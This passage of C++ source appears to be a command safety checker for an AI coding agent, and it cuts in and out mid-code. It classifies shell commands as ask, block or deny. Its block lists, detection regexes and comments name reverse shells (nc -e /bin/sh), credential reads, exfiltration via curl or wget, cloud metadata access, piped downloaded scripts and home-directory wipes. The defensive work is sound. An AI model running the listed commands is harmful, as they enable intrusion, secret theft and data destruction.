        aimed.insert(aimed.end(), args.begin(), args.end());
        git(aimed, here);
    } else if (name == "redis-cli") {
        const bool flushes = std::any_of(args.begin(), args.end(), [](const std::string& a) {
            return oneOf(lower(a), {"flushall", "flushdb"});
        });
        const std::string input = feed.echoed ? lower(*feed.echoed) : std::string();
        if (flushes || input.find("flushall") != std::string::npos || input.find("flushdb") != std::string::npos)
            raise(Level::block, kDatabaseWipe);
    } else if (name == "docker" || name == "podman") {
        container(args, here, depth);
    } else if (oneOf(name, {"curl", "wget", "nc", "ncat", "netcat", "socat", "telnet", "scp", "sftp", "rsync", "ftp",
                            "http", "https", "xh", "ssh", "aria2c"})) {
        outbound(name, args, feed, here, yield);
        if (yield.download)
            for (const std::string& file : outputFiles) downloaded_.insert(resolvePath(file, here));
        // nc -e /bin/sh HOST PORT hands a shell to whoever is at the other end.
        const bool handsShell = std::any_of(args.begin(), args.end(), [&](const std::string& a) {
            if (oneOf(name, {"nc", "ncat", "netcat"}))
                return a == "--exec" || a == "--sh-exec" || a.starts_with("--exec=") || a.starts_with("--sh-exec=") ||
                       (a.size() > 1 && a[0] == '-' && a[1] != '-' && (a.back() == 'e' || a.back() == 'c'));
            const std::string l = lower(a);
            return name == "socat" && (l.starts_with("exec:") || l.starts_with("system:"));
        });
        if (handsShell) raise(Level::deny, kRemoteShell);
        if (name == "ssh") {
            // ssh HOST COMMAND… runs the words as one line in the remote shell, and ssh HOST <<EOF
            // the here-document as its script.
            std::size_t k = 0;
            while (k < args.size() && args[k].size() > 1 && args[k][0] == '-') {
                const bool valued = oneOf(args[k], {"-b", "-c", "-D", "-E", "-e", "-F", "-I", "-i", "-J", "-L", "-l",
                                                    "-m", "-O", "-o", "-p", "-Q", "-R", "-S", "-W", "-w", "-B"});
                k += valued ? 2 : 1;
            }
            if (k + 1 < args.size()) text(joinWords(args, k + 1), here, depth + 1);
            else if (feed.piped && feed.echoed) text(*feed.echoed, here, depth + 1);
        }
        // rsync --delete empties the destination of whatever the source lacks.
        const bool deleting = std::any_of(args.begin(), args.end(), [](const std::string& a) {
            return a.starts_with("--delete") || a == "--remove-source-files";
        });
        const std::vector<std::string> named = operands(args);
        const bool localDestination = named.size() >= 2 && named.back().find(':') == std::string::npos;
        if (name == "rsync" && deleting && localDestination) {
            const std::string full = resolvePath(named.back(), here);
            if (wipes(full, root_, home_) && full != root_)
                raise(Level::deny, kWipe);
            else if (!insideWorkspace(full) && !temporary(full))
                raise(Level::block, kOutsideRecursive);
        }
        if (name == "rsync" && localDestination) outsideChange(named.back(), kTruncateOutside, here);
    } else if (oneOf(name, {"printenv", "set", "declare", "typeset", "export", "compgen"})) {
        if (name == "printenv" || args.empty() || hasOption(args, "px", "")) yield.secret = true;
    } else if (name == "tee") {
        const bool append = hasOption(args, "a", "--append");
        for (const std::string& t : operands(args)) write(t, !append, here);
        if (feed.secret) yield.secret = true;
    } else if (oneOf(name, {"cp", "mv", "install", "ln"})) {
        // -t DIR names the destination first; every operand is then a source.
        std::optional<std::string> directory;
        std::vector<std::string> rest;
        for (std::size_t k = 0; k < args.size(); ++k) {
            if ((args[k] == "-t" || args[k] == "--target-directory") && k + 1 < args.size()) {
                directory = args[++k];
            } else if (args[k].starts_with("--target-directory=")) {
                directory = args[k].substr(19);
            } else {
                rest.push_back(args[k]);
            }
        }
        std::vector<std::string> targets = operands(rest);
        const std::string destination = directory ? *directory : targets.empty() ? std::string() : targets.back();
        if (directory) targets.push_back(*directory);
        if (targets.size() >= 2) {
            const std::string full = resolvePath(destination, here);
            // A key copied out of its folder is read wherever it lands.
            if (name != "ln" && !credentialPath(full))
                for (std::size_t k = 0; k + 1 < targets.size(); ++k)
                    if (secretRead(resolvePath(targets[k], here))) raise(Level::block, kSecretRead);
            if (protectedPath(full)) raise(Level::block, kProtectedWrite);
            // A copy over a file outside the workspace replaces it (cp /dev/null ~/x empties it).
            outsideChange(destination, kTruncateOutside, here);
        }
        // Moving the root, the home or the workspace away (mv ~ /dev/null) takes it all at once.
        if (name == "mv")
            for (std::size_t k = 0; k + 1 < targets.size(); ++k) {
                if (wipes(resolvePath(targets[k], here), root_, home_))
                    raise(Level::deny, kWipe);
                else
                    outsideChange(targets[k], kOutsideMove, here);
            }
    } else if (oneOf(name, {"terraform", "tofu", "pulumi"})) {
        // destroy, or apply -destroy, removes every resource the configuration or stack holds.
        const bool destroys = std::any_of(args.begin(), args.end(), [](const std::string& a) {
            return a == "destroy" || a == "-destroy" || a == "--destroy";
        });
        if (destroys) raise(Level::block, kInfrastructureWipe);
    } else if (name == "kubectl" || name == "oc") {
        // delete of a namespace takes everything in it; --all every object of a kind.
        const auto verb = std::find(args.begin(), args.end(), "delete");
        if (verb != args.end()) {
            const bool wide = std::any_of(verb + 1, args.end(), [](const std::string& a) {
                return a == "--all" || a == "-A" || a == "--all-namespaces" ||
                       oneOf(lower(a), {"namespace", "namespaces", "ns", "node", "nodes", "no"}) ||
                       a.starts_with("namespace/") || a.starts_with("ns/");
            });
            if (wide) raise(Level::block, kInfrastructureWipe);
        }
    } else if (name == "sed" && std::any_of(args.begin(), args.end(), [](const std::string& a) {
                   // -i, -i.bak, --in-place[=SUFFIX], or a cluster holding i (-Ei).
                   return a.starts_with("-i") || a.starts_with("--in-place") ||
                          (a.size() > 1 && a[0] == '-' && a[1] != '-' && a.find('i') != std::string::npos &&
                           a.find_first_not_of("-EnrsuzIi") == std::string::npos);
               })) {
        // The script is the first operand unless -e or -f gave it.
        const bool scriptGiven = hasOption(args, "ef", "--expression") ||
                                 std::any_of(args.begin(), args.end(), [](const std::string& a) {
                                     return a.starts_with("--expression=") || a.starts_with("--file=");
                                 });
        std::vector<std::string> files = operands(args);
        if (!scriptGiven && !files.empty()) files.erase(files.begin());
        for (const std::string& t : files) outsideChange(t, kTruncateOutside, here);
    } else if (name == "truncate") {
        for (const std::string& t : operands(args)) write(t, true, here);
    } else if (oneOf(name, {"cat", "head", "tail", "less", "more", "grep", "strings", "od", "hexdump", "sort", "uniq",
                            "cut", "awk", "jq", "sed", "nl", "tac", "bat", "batcat", "view", "vim", "nano"})) {
        if (feed.secret) yield.secret = true;
        // find ~ -name 'id_*' | xargs cat: the names of keys, read.
        if (xargs && feed.secret) raise(Level::block, kSecretRead);
        // Reading a key or a credential puts it in front of the model, and so on its server.
        for (const std::string& a : operands(args))
            if (!a.empty() && a.find("{}") == std::string::npos && secretRead(resolvePath(a, here)))
                raise(Level::block, kSecretRead);
        // cat <<EOF | sh: what cat reads goes on unchanged.
        const std::vector<std::string> named = operands(args);
        if (name == "cat" && (named.empty() || named == std::vector<std::string>{"-"})) yield.echoed = feed.echoed;
    }
    if (xargs && feed.secret) yield.secret = true;
    if (yield.echoed)
        for (const std::string& file : outputFiles) written_[resolvePath(file, here)] += *yield.echoed + "\n";
    return yield;
}

void Judge::shell(const std::vector<std::string>& args, const Feed& feed, const std::string& here, int depth) {
    if (feed.nestedDownload) raise(Level::deny, kDownloadedScript);
    if (feed.nestedDecoded) raise(Level::block, kHiddenScript);
    for (std::size_t k = 0; k < args.size(); ++k) {
        const std::string& a = args[k];
        const bool scriptOption = a == "--command" ||
                                  (a.size() > 1 && a[0] == '-' && a[1] != '-' && a.find('c') != std::string::npos &&
                                   a.find_first_not_of("-abefhiklmnpstuvxBCEHPTc") == std::string::npos);
        if (scriptOption) {
            if (k + 1 < args.size()) script(args[k + 1], here, depth + 1);
            return;
        }
        if (a == "-s" || a == "-" || a == "/dev/stdin") break;
        if (a.starts_with("-") || a.starts_with("+")) continue;
        // A script file: its text is not known here, unless a download just wrote it.
        if (a.find("$()") != std::string::npos && feed.nestedDownload) raise(Level::deny, kDownloadedScript);
        if (downloaded(a, here)) raise(Level::deny, kDownloadedScript);
        runsWritten(a, here, depth);
        return;
    }
    // Reads its script from standard input.
    if (!feed.piped) return;
    if (feed.downloaded) {
        raise(Level::deny, kDownloadedScript);
    } else if (feed.decoded) {
        raise(Level::block, kHiddenScript);
    } else if (feed.echoed) {
        script(*feed.echoed, here, depth + 1);
    } else {
        raise(Level::ask, kPipedScript);
    }
}

void Judge::chmod(const std::vector<std::string>& args, const std::string& name, const std::string& here) {
    const std::vector<std::string> named = operands(args);
    for (std::size_t k = 1; k < named.size(); ++k) {
        const std::string full = resolvePath(named[k], here);
        if (full == "/" || full == home_) raise(Level::block, kOwnerAll);
    }
    if (hasOption(args, "R", "--recursive")) {
        for (std::size_t k = name == "setfacl" ? 0 : 1; k < named.size(); ++k) {
            const std::string full = resolvePath(named[k], here);
            if (full == "/" || within(home_, full) || protectedPath(full)) raise(Level::block, kOwnerAll);
        }
        if (name == "chmod" && !named.empty() && oneOf(named.front(), {"777", "0777", "a+rwx", "ugo+rwx"}))
            raise(Level::block, kChmodAll);
    }
    if (name != "chmod" || named.size() < 2) return;
    // A set-user or set-group bit makes a program run with its owner's rights: a root shell
    // for anyone, when the file is a system one.
    const std::string& mode = named.front();
    bool setsID = false;
    if (!mode.empty() && mode.find_first_not_of("01234567") == std::string::npos) {
        setsID = mode.size() >= 4 && ((mode[mode.size() - 4] - '0') & 6) != 0;
    } else {
        for (std::size_t at = 0; at <= mode.size();) {
            const std::size_t end = std::min(mode.find(',', at), mode.size());
            const std::string_view clause = std::string_view(mode).substr(at, end - at);
            const std::size_t op = clause.find_first_of("+=");
            if (op != std::string_view::npos && clause.find('s', op) != std::string_view::npos) setsID = true;
            at = end + 1;
        }
    }
    if (!setsID) return;
    for (std::size_t k = 1; k < named.size(); ++k) {
        const std::string full = resolvePath(named[k], here);
        raise(insideWorkspace(full) || temporary(full) ? Level::ask : Level::block, kSetuid);
    }
}

void Judge::git(const std::vector<std::string>& args, const std::string& here) {
    // git -C DIR and --work-tree=DIR act on that folder.
    std::string folder = here;
    std::size_t k = 0;
    while (k < args.size() && args[k].starts_with("-")) {
        const std::string& a = args[k];
        if ((a == "-C" || a == "--work-tree" || a == "--git-dir") && k + 1 < args.size()) {
            if (a != "--git-dir") folder = resolvePath(args[k + 1], folder);
            k += 2;
            continue;
        }
        if (a.starts_with("--work-tree=")) folder = resolvePath(a.substr(12), folder);
        // --git-dir=X/.git alone works on X's files.
        if (a.starts_with("--git-dir=") || (a == "--git-dir" && k + 1 < args.size())) {
            std::string gitDir = resolvePath(a == "--git-dir" ? args[k + 1] : a.substr(10), folder);
            const bool treeGiven = std::any_of(args.begin(), args.end(), [](const std::string& x) {
                return x == "--work-tree" || x.starts_with("--work-tree=");
            });
            if (!treeGiven && gitDir.ends_with("/.git")) folder = gitDir.substr(0, gitDir.size() - 5);
            if (a == "--git-dir") {
                k += 2;
                continue;
            }
        }
        // git -c core.fsmonitor=… status runs that program at once.
        if ((a == "-c" && k + 1 < args.size()) || (a.starts_with("-c") && a.size() > 2 && a[2] != '-')) {
            const std::string setting = a == "-c" ? args[k + 1] : a.substr(2);
            if (gitKeyRunsCode(setting.substr(0, setting.find('=')))) raise(Level::block, kGitRunsCode);
            k += a == "-c" ? 2 : 1;
            continue;
        }
        if (a == "--config-env" || a.starts_with("--config-env=")) {
            const std::string setting = a == "--config-env" ? (k + 1 < args.size() ? args[k + 1] : "") : a.substr(13);
            if (gitKeyRunsCode(setting.substr(0, setting.find('=')))) raise(Level::block, kGitRunsCode);
        }
        ++k;
    }
    if (k >= args.size()) return;
    const std::string& verb = args[k];
    const std::vector<std::string> rest(args.begin() + static_cast<std::ptrdiff_t>(k) + 1, args.end());
    const bool outside = !insideWorkspace(folder) && !temporary(folder);
    static const Regex mainBranch("(?:^|[:+/])(main|master)$");
    const auto isMain = [](std::string_view ref) { return mainBranch.contains(ref).value_or(true); };
    if (verb == "push") {
        bool forced = false;
        bool mainOrAll = false;
        bool deletes = false;
        bool mirror = false;
        bool deleteOption = false;
        for (const std::string& a : rest) {
            forced = forced || a == "--force" || a.starts_with("--force-with-lease") || a.starts_with("+") ||
                     (a.size() > 1 && a[0] == '-' && a[1] != '-' && a.find('f') != std::string::npos);
            mirror = mirror || a == "--mirror";
            deleteOption = deleteOption || a == "--delete" || a == "-d";
            mainOrAll = mainOrAll || a == "--all" || (!a.starts_with("-") && isMain(a));
            // :main pushes nothing onto main: it deletes the branch on the remote.
            if (a.starts_with(":") && isMain(a)) deletes = true;
        }
        if (deleteOption && mainOrAll) deletes = true;
        if (deletes) raise(Level::deny, kDefaultBranchDelete);
        // --mirror makes the remote's every branch and tag this repository's, deleting the rest.
        if (mirror || (forced && mainOrAll)) raise(Level::deny, kForcePush);
        else if (forced) raise(Level::ask, kForcedPush);
    } else if (verb == "update-ref") {
        const bool deletes = std::any_of(rest.begin(), rest.end(), [](const std::string& a) { return a == "-d"; });
        for (const std::string& a : operands(rest))
            if (deletes && (a == "main" || a == "master" || a.ends_with("/main") || a.ends_with("/master") ||
                            a == "HEAD"))
                raise(Level::deny, kDefaultBranchDelete);
    } else if (verb == "clean") {
        if (hasOption(rest, "f", "--force"))
            raise(outside ? Level::block : Level::ask, outside ? kOutsideRecursive : kGitClean);
    } else if (verb == "reset") {
        if (std::find(rest.begin(), rest.end(), "--hard") != rest.end())
            raise(outside ? Level::block : Level::ask, outside ? kTruncateOutside : kHardReset);
    } else if (verb == "filter-branch" || verb == "filter-repo") {
        // Rewriting every commit.
        raise(Level::deny, kHistoryWipe);
    } else if (verb == "reflog") {
        // Dropping the reflog that could bring lost commits back.
        const bool expires = std::find(rest.begin(), rest.end(), "expire") != rest.end() &&
                             std::any_of(rest.begin(), rest.end(), [](const std::string& a) {
                                 return oneOf(a, {"--expire=now", "--expire=all", "--expire-unreachable=now",
                                                  "--expire-unreachable=all"});
                             });
        if (expires) raise(Level::deny, kHistoryWipe);
    } else if (verb == "config") {
        // Keys that name a program git runs later, at a status, a fetch or a checkout.
        const std::vector<std::string> named = operands(rest);
        const bool reads = std::any_of(rest.begin(), rest.end(), [](const std::string& a) {
            return oneOf(a, {"--get", "--get-all", "--get-regexp", "-l", "--list", "--unset", "--unset-all",
                             "--show-origin", "--name-only"});
        });
        if (!reads && named.size() >= 2 && gitKeyRunsCode(named.front())) raise(Level::block, kGitRunsCode);
    }
}

void Judge::container(const std::vector<std::string>& args, const std::string& here, int depth) {
    const auto run = std::find_if(args.begin(), args.end(), [](const std::string& a) { return !a.starts_with("-"); });
    if (run == args.end() || !oneOf(*run, {"run", "create"})) return;
    struct Mount {
        std::string host;
        std::string inside;
    };
    std::vector<Mount> mounts;
    auto bind = [&](std::string_view spec) {
        const std::size_t colon = spec.find(':');
        if (colon == std::string_view::npos) return;  // a volume of the container's own
        std::string source(spec.substr(0, colon));
        std::string_view inside = spec.substr(colon + 1);
        inside = inside.substr(0, inside.find(':'));
        if (oneOf(source, {"$PWD", "${PWD}", "$()", "`pwd`"})) source = ".";
        if (!(source.starts_with("/") || source.starts_with(".") || source.starts_with("~") ||
              source.starts_with("$HOME") || source.starts_with("${HOME}")) ||
            !inside.starts_with("/"))
            return;  // a named volume
        mounts.push_back({resolvePath(source, here), std::string(inside)});
    };
    auto field = [](std::string_view spec, std::initializer_list<std::string_view> keys) {
        for (std::size_t at = 0; at <= spec.size();) {
            const std::size_t end = std::min(spec.find(',', at), spec.size());
            const std::string_view item = spec.substr(at, end - at);
            for (std::string_view key : keys)
                if (item.starts_with(key) && item.size() > key.size() && item[key.size()] == '=')
                    return std::string(item.substr(key.size() + 1));
            at = end + 1;
        }
        return std::string();
    };
    static const std::initializer_list<std::string_view> valued{
        "-e", "--env", "-p", "--publish", "--name", "-w", "--workdir", "-u", "--user", "--network", "--net",
        "--entrypoint", "-h", "--hostname", "--env-file", "-l", "--label", "--platform", "--cpus", "-m", "--memory",
        "--device", "--add-host", "--cap-add", "--cap-drop", "--security-opt", "--pid", "--ipc", "--restart",
        "--log-driver", "--log-opt", "--tmpfs", "--ulimit", "--dns", "-a", "--attach", "--gpus", "--shm-size",
        "--group-add", "--volumes-from", "--cidfile", "--runtime", "--pull", "--stop-signal", "--uts", "--userns",
        "--cgroupns", "--expose", "--link", "--health-cmd", "--init-path"};
    bool privileged = false;
    auto k = run + 1;
    for (; k != args.end() && k->starts_with("-"); ++k) {
        const std::string& a = *k;
        if (a == "--privileged") privileged = true;
        if ((a == "-v" || a == "--volume" || a == "--mount") && k + 1 != args.end()) {
            ++k;
            if (a == "--mount")
                bind(field(*k, {"source", "src"}) + ":" + field(*k, {"target", "destination", "dst"}));
            else
                bind(*k);
        } else if (a.starts_with("--volume=")) {
            bind(a.substr(9));
        } else if (a.starts_with("--mount=")) {
            const std::string_view spec = std::string_view(a).substr(8);
            bind(field(spec, {"source", "src"}) + ":" + field(spec, {"target", "destination", "dst"}));
        } else if (a.starts_with("-v") && a.size() > 2) {
            bind(a.substr(2));
        } else if (std::find(valued.begin(), valued.end(), a) != valued.end() && k + 1 != args.end()) {
            ++k;
        }
    }
    const bool hostRoot = std::any_of(mounts.begin(), mounts.end(), [](const Mount& m) { return m.host == "/"; });
    if (privileged || hostRoot) raise(Level::ask, kPrivileged);
    if (k == args.end() || mounts.empty()) return;
    // The command after the image: the paths it names through a bind mount are the host's.
    std::vector<std::string> command(k + 1, args.end());
    bool touchesHost = false;
    for (std::string& word : command) {
        for (const Mount& m : mounts) {
            if (!within(word, m.inside)) continue;
            word = m.host + word.substr(m.inside.size());
            touchesHost = true;
            break;
        }
    }
    if (touchesHost) words(command, Feed{}, here, depth + 1);
}

void Judge::remove(const std::vector<std::string>& args, const std::string& name, const Feed& feed,
                   const std::string& here) {
    const bool recursive = name == "rmdir" || hasOption(args, "rR", "--recursive");
    const std::vector<std::string> targets = operands(args);
    if (feed.stdinFolders) {
        // The files a find found below its folders.
        for (const std::string& folder : *feed.stdinFolders) {
            const std::string full = resolvePath(folder, here);
            if (insideWorkspace(full) || temporary(full))
                raise(Level::ask, recursive ? kRecursiveDelete : kFileDelete);
            else
                raise(Level::block, recursive ? kOutsideRecursive : kOutsideDelete);
        }
    }
    for (std::string target : targets) {
        if (target == "$HISTFILE" || target == "${HISTFILE}") {
            raise(Level::block, kHistory);
            continue;
        }
        if (unknownPath(target)) {
            raise(recursive ? Level::block : Level::ask, recursive ? kUnknownDelete : kFileDelete);
            continue;
        }
        // rm -r ~/* and ~/.* take the folder's whole content.
        while (target.size() > 1) {
            if (target.ends_with("/.*"))
                target.resize(target.size() - 3);
            else if (target.ends_with("/*") || target.ends_with("/"))
                target.resize(target.size() - (target.ends_with("/") ? 1 : 2));
            else
                break;
        }
        if (target.empty()) target = "/";
        if (target == "*" || target == ".*") target = ".";  // the folder's whole content
        // find -exec rm {} takes every file the find found: as many as a recursive delete.
        const bool tree = recursive || target.find("{}") != std::string::npos;
        const std::string full = resolvePath(target, here);
        if (recursive && wipes(full, root_, home_)) {
            raise(Level::deny, kWipe);
        } else if (insideWorkspace(full)) {
            raise(Level::ask, recursive ? kRecursiveDelete : kFileDelete);
        } else if (temporary(full)) {
            raise(Level::ask, kOutsideDelete);
        } else {
            // A file outside the workspace is the user's, whatever the verb or its options.
            raise(Level::block, tree ? kOutsideRecursive : kOutsideDelete);
        }
    }
}

void Judge::find(const std::vector<std::string>& args, const std::string& here, int depth, Yield& yield) {
    std::vector<std::string> folders;
    std::size_t k = 0;
    while (k < args.size() && !args[k].starts_with("-") && args[k] != "(" && args[k] != "!") folders.push_back(args[k++]);
    if (folders.empty()) folders.push_back(".");
    bool filtered = false;
    bool secretFilter = false;
    bool executes = false;
    bool deletes = false;
    bool stopped = false;
    for (std::size_t j = k; j < args.size(); ++j) {
        const std::string& a = args[j];
        if (oneOf(a, {"-name", "-iname", "-path", "-ipath", "-regex", "-iregex", "-wholename", "-newer", "-mtime",
                      "-size", "-type", "-user", "-perm", "-mmin"})) {
            filtered = filtered || a != "-type";
            if (j + 1 < args.size() && regexHits(secretName(), args[j + 1], stopped)) secretFilter = true;
            if (j + 1 < args.size() && oneOf(a, {"-name", "-iname", "-path", "-ipath", "-wholename"}) &&
                secretPattern(args[j + 1], a != "-name" && a != "-iname", a == "-iname" || a == "-ipath"))
                secretFilter = true;
        } else if (a == "-delete") {
            deletes = true;
        } else if (oneOf(a, {"-exec", "-execdir", "-ok", "-okdir"})) {
            executes = true;
            std::vector<std::string> command;
            for (++j; j < args.size() && args[j] != ";" && args[j] != "+"; ++j) command.push_back(args[j]);
            // The found files stand below the first folder.
            for (std::string& word : command)
                if (word == "{}") word = folders.front() + "/{}";
            Feed none;
            words(command, none, here, depth + 1);
        }
    }
    if (stopped) incomplete();
    yield.findFolders = folders;
    // Every file below a folder of keys is one.
    for (const std::string& folder : folders)
        if (!unknownPath(folder) && secretRead(resolvePath(folder, here))) secretFilter = true;
    if (secretFilter && (executes || deletes)) raise(Level::block, kSecretSweep);
    if (secretFilter) yield.secret = true;
    if (!deletes) return;
    for (const std::string& folder : folders) {
        const std::string full = resolvePath(folder, here);
        if (unknownPath(folder)) {
            raise(Level::block, kUnknownDelete);
        } else if (full == "/" || within(home_, full) || (within(root_, full) && (full != root_ || !filtered))) {
            raise(Level::deny, kWipe);
        } else if (insideWorkspace(full) || temporary(full)) {
            raise(Level::ask, kRecursiveDelete);
        } else {
            raise(Level::block, kOutsideRecursive);
        }
    }
}

// The string literals of a piece of code, in order.
std::vector<std::string> literals(std::string_view code) {
    std::vector<std::string> out;
    for (std::size_t i = 0; i < code.size(); ++i) {
        const char q = code[i];
        if (q != '\'' && q != '"' && q != '`') continue;
        std::string literal;
        std::size_t j = i + 1;
        for (; j < code.size() && code[j] != q; ++j) {
            if (code[j] == '\\' && j + 1 < code.size()) {
                literal += code[++j];
                continue;
            }
            literal += code[j];
        }
        out.push_back(std::move(literal));
        i = j;
    }
    return out;
}

void Judge::interpreter(std::string_view code, const std::string& here, int depth) {
    if (depth > kMaxDepth || !spend(code.size())) {
        incomplete();
        return;
    }
    static const Regex runs(
        R"(\b(?:system|popen|spawn|spawnSync|execSync|execFileSync|execFile|exec|execv\w*|subprocess|check_output|check_call|getoutput|getstatusoutput|Popen|run|call|shell_exec|passthru|proc_open|IO\.popen|Open3)\s*[(.\s]|`|%x[({\[]|\bqx\s*[({\[/])");
    // Called with parentheses in every language, and bare in Perl and Ruby (unlink glob(…),
    // remove_tree $dir, FileUtils.rm_rf Dir.home).
    static const Regex deletes(
        R"(\b(?:rmtree|remove_tree|unlink\w*|remove(?:dirs)?|rmdir\w*|rm_rf|rm_r|rm_f|rm|rmSync|rmdirSync|unlinkSync|removeSync|emptyDirSync|emptyDir|remove_dir\w*|remove_entry\w*|delete|truncate|shred|unlinkat|rimraf)\s*\(|\b(?:unlink|rmtree|remove_tree|rmdir)\s+[\w$@"'(]|\bFileUtils\s*\.\s*(?:rm\w*|remove\w*)\b|\b(?:File|Dir|FileUtils)\s*\.\s*(?:delete|unlink|rmdir|rm_rf|rm_r)\b|\bfile\s+delete\b|\bos\.(?:remove|unlink|rmdir)\b)");
    static const Regex network(R"(\b(?:urllib|requests|http|socket|fetch|net|curl|urlopen|LWP|Net::|XMLHttpRequest|axios)\b)");
    static const Regex secrets(R"(\b(?:environ|getenv|ENV\b|process\.env|%ENV|\$ENV)|\.ssh|\.aws|\.config/gh)");
    bool stopped = false;
    const std::vector<std::string> found = literals(code);
    static const Regex decodes(R"(\b(?:b64decode|decodebytes|decode_base64|unpack|atob|fromhex|unhexlify|Buffer\.from|decompress|rot13)\b)");
    if (regexHits(runs, code, stopped)) {
        raise(Level::ask, kInterpreterCommand);
        // What runs is decoded first: its text is not there to read.
        if (regexHits(decodes, code, stopped)) raise(Level::block, kHiddenScript);
        for (const std::string& literal : found) text(literal, here, depth + 1);
        std::string joined;
        for (const std::string& literal : found) joined += (joined.empty() ? "" : " ") + shellQuoted(literal);
        if (found.size() > 1) text(joined, here, depth + 1);
    }
    if (regexHits(deletes, code, stopped)) {
        bool named = false;
        for (const std::string& literal : found) {
            if (literal.empty() || literal.find_first_of(" \n") != std::string::npos) continue;
            if (!(literal.starts_with("/") || literal.starts_with("~") || literal.starts_with("$HOME") ||
                  literal.starts_with(".")) &&
                literal.find('/') == std::string::npos)
                continue;
            named = true;
            std::string target = literal;
            // ~/* and $HOME/.* name the folder's whole content.
            while (target.size() > 2 && (target.ends_with("/*") || target.ends_with("/.*")))
                target.resize(target.size() - (target.ends_with("/.*") ? 3 : 2));
            const std::string full = resolvePath(target, here);
            if (wipes(full, root_, home_))
                raise(Level::deny, kWipe);
            else if (insideWorkspace(full) || temporary(full))
                raise(Level::ask, kFileDelete);
            else
                raise(Level::block, kOutsideDelete);
        }
        static const Regex homeWords(R"(\bHOME\b|homedir|expanduser|Dir\.home|getpwuid|\bhome\s*\(\s*\)|USERPROFILE)");
        if (regexHits(homeWords, code, stopped))
            raise(Level::block, kOutsideDelete);
        else if (!named)
            raise(Level::ask, kFileDelete);
    }
    if (regexHits(network, code, stopped) && regexHits(secrets, code, stopped)) raise(Level::block, kExfiltration);
    // open(os.path.expanduser('~/.ssh/id_rsa')), readFileSync(homedir() + '/.ssh/id_rsa'): a key read.
    static const Regex homeCall(R"(\bHOME\b|homedir|expanduser|Dir\.home|getpwuid|\bhome\s*\(\s*\)|USERPROFILE)");
    const bool homeNamed = regexHits(homeCall, code, stopped);
    for (const std::string& literal : found) {
        if (literal.empty() || literal.size() > 4096 || literal.find_first_of(" \n") != std::string::npos) continue;
        const bool rooted = literal.starts_with("/") || literal.starts_with("~") || literal.starts_with("$HOME");
        if ((rooted && secretRead(resolvePath(literal, here))) ||
            (homeNamed && secretRead(resolvePath(literal.starts_with("/") ? literal.substr(1) : literal, home_))))
            raise(Level::block, kSecretRead);
    }
    if (stopped) incomplete();
}

void Judge::outbound(const std::string& name, const std::vector<std::string>& args, const Feed& feed,
                     const std::string& here, Yield& yield) {
    bool remote = false;
    bool anyURL = false;
    bool stopped = false;
    const bool fetcher = oneOf(name, {"curl", "wget", "aria2c", "http", "https", "xh"});
    std::vector<std::string> urls;
    for (const std::string& a : args) {
        if (const auto host = urlHost(a)) {
            anyURL = true;
            urls.push_back(a);
            if (metadataHost(*host)) raise(Level::deny, kMetadata);
            if (!isLoopbackHost(*host)) remote = true;
        } else if (a.starts_with("localhost") || a.starts_with("127.")) {
            anyURL = true;
        } else if (fetcher && !a.starts_with("-") && metadataHost(barewordHost(a))) {
            raise(Level::deny, kMetadata);
        }
    }
    if (!anyURL) remote = true;
    if (!remote) return;
    if (fetcher) {
        yield.download = true;
        // The files the download writes: -o FILE, -O (the URL's last part), wget's default.
        for (std::size_t k = 0; k < args.size(); ++k) {
            const std::string& a = args[k];
            const bool valued = (name == "curl" && (a == "-o" || a == "--output")) ||
                                (name == "wget" && (a == "-O" || a == "--output-document")) ||
                                (name == "aria2c" && (a == "-o" || a == "--out"));
            if (valued && k + 1 < args.size()) downloaded_.insert(resolvePath(args[k + 1], here));
            for (std::string_view option : {"--output=", "--output-document=", "--out="})
                if (a.starts_with(option)) downloaded_.insert(resolvePath(a.substr(option.size()), here));
            if (name == "curl" && a.size() > 2 && a.starts_with("-o")) downloaded_.insert(resolvePath(a.substr(2), here));
        }
        const bool remoteName = name == "wget" || hasOption(args, "O", "--remote-name");
        if (remoteName)
            for (const std::string& url : urls) {
                std::string_view path = url;
                path = path.substr(0, path.find_first_of("?#"));
                const std::string last = lastPathComponent(path);
                if (!last.empty() && last.find("://") == std::string::npos && path.find('/', path.find("://") + 3) != std::string_view::npos)
                    downloaded_.insert(resolvePath(last, here));
            }
    }
    bool carries = feed.secret || feed.nestedSecret;
    for (const std::string& a : args) {
        if (regexHits(secretVariable(), a, stopped) || namesSecret(a, here)) carries = true;
        if (a.find("://") != std::string::npos &&
            (regexHits(keyInURL(), a, stopped) || (holdsSecret_ && holdsSecret_(a)))) {
            raise(Level::block, kURLSecret);
        }
    }
    if (stopped) incomplete();
    if (carries) raise(Level::block, kExfiltration);
}

}  // namespace

void Verdict::raise(Level at, std::string_view reason) {
    level = std::max(level, at);
    for (Finding& f : findings) {
        if (f.reason == reason) {
            f.level = std::max(f.level, at);
            return;
        }
    }
    findings.push_back({at, std::string(reason)});
}

void Verdict::merge(const Verdict& other) {
    for (const Finding& f : other.findings) raise(f.level, f.reason);
    complete = complete && other.complete;
}

bool Verdict::has(std::string_view reason) const {
    return std::any_of(findings.begin(), findings.end(), [&](const Finding& f) { return f.reason == reason; });
}

std::string Verdict::reasons(Level atLeast) const {
    std::string out;
    for (const Finding& f : findings) {
        if (f.level < atLeast) continue;
        if (!out.empty()) out += ", ";
        out += f.reason;
    }
    return out;
}

Verdict judgeCommand(std::string_view command, const Context& context) {
    Judge judge(context);
    if (command.size() > kMaxCommandBytes) {
        judge.incomplete();
        command = command.substr(0, kMaxCommandBytes);
    }
    judge.text(command, judge.root(), 0);
    return judge.take();
}

Verdict judgeWrite(std::string_view path, const Context& context) {
    Judge judge(context);
    if (path.empty()) return judge.take();
    const std::string full = judge.resolvePath(path, judge.root());
    if (blockDevice(full))
        judge.raise(Level::deny, kDisk);
    else if (judge.protectedPath(full))
        judge.raise(Level::block, kProtectedWrite);
    // A file tool writes or edits a file whole: outside the workspace that is the shell's
    // overwrite of someone else's file.
    else if (!judge.insideWorkspace(full) && !judge.temporary(full) && !full.starts_with("/dev/"))
        judge.raise(Level::block, kTruncateOutside);
    return judge.take();
}

bool isMetadataHost(std::string_view host) { return metadataHost(host); }

Verdict judgeURL(std::string_view url) { return judgeURL(url, Context{}); }

Verdict judgeURL(std::string_view url, const Context& context) {
    Verdict verdict;
    std::optional<std::string> host = urlHost(url);
    if (!host) host = barewordHost(url);
    if (metadataHost(*host)) verdict.raise(Level::deny, kMetadata);
    if (isLoopbackHost(*host)) return verdict;
    bool stopped = false;
    if (regexHits(keyInURL(), url, stopped) || (context.holdsSecret && context.holdsSecret(url)))
        verdict.raise(Level::block, kURLSecret);
